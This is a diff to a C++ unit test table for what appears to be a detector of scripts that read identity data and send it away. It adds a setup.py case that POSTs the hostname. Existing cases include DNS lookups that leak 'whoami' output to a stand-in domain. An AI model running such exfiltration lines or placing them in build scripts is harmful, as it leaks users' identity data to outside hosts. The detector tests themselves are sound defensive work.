@@ -583,6 +583,8 @@ TEST(IdentitySent, NamesReadAndSentAway) {
        true},
       {"a.sh", "nslookup `whoami`.cb.example.net\n", true},
       {"a.sh", "dig\t$(whoami).cb.example.net\n", true},
+      // A client's own request call, in a text that names no web word.
+      {"setup.py", "h = socket.gethostname()\nconn = make_client(HOST)\nconn.request('POST', '/r', h)\n", true},
       {"a.sh", "echo \"built by $(whoami) on $(hostname)\" > BUILDINFO\n", false},
       {"cfg.py", "user = os.environ.get('USERNAME')\nprint('hello', user)\n", false},
       {"env.py", "for k, v in os.environ.items():\n    print(k, v)\n", false},
